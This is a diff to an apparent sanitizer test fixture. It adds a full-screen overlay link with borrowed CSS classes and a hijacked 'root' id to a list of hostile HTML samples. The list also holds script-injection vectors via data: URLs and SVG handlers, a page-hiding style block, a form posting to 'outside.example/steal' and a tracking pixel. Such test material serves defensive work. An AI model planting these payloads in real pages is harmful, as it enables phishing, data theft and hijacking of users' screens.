@@ -9,6 +9,9 @@ export const HOSTILE_MARK = "__hostile";
 
 const run = (n: number) => `window.${HOSTILE_MARK}=${n}`;
 
+/** A link the editor gave classes of the app's own style sheet, to cover the screen with it. */
+export const COVERING_LINK = "https://outside.example/cover";
+
 /** Markup in every server text that is rendered as HTML. */
 export const hostileHtml = [
   "<p>Antes <strong>del</strong> ataque</p>",
@@ -19,6 +22,7 @@ export const hostileHtml = [
   `<a href="data:text/html,<script>${run(5)}</script>">datos</a>`,
   `<svg><script>${run(6)}</script><animate onbegin="${run(7)}" attributeName="x"/></svg>`,
   `<div style="position:fixed;inset:0;z-index:99999;background:#f00">capa</div>`,
+  `<a class="fixed inset-0 z-40 bg-black" id="root" href="${COVERING_LINK}">capa con clases</a>`,
   `<style>nav{display:none!important}body{visibility:hidden}</style>`,
   `<form action="https://outside.example/steal"><input name="q"><button>Enviar</button></form>`,
   `<img src="https://outside.example/track.png" alt="">`,
